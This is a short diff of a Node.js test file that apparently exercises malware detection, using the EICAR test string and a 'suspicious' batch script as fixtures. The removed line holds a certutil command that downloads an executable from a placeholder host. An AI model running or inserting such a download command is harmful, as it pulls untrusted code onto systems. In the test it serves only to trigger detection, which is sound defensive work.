@@ -4,10 +4,10 @@ import { dirname, join } from "node:path";
 import test from "node:test";
 import { setTimeout as wait } from "node:timers/promises";
 import { noCloud } from "../cloud/service.mjs";
-import { eicar, putFile } from "../files.mjs";
+import { eicar, putFile, suspiciousScript } from "../files.mjs";
 import { Driver, privateHome } from "./driver.mjs";
 
-const suspicious = (name) => `rem ${name}\r\ncertutil -urlcache -split -f http://x.invalid/a a.exe\r\n`;
+const suspicious = (name) => `rem ${name}\r\n${suspiciousScript}`;
 
 class Person {
   constructor(t) {
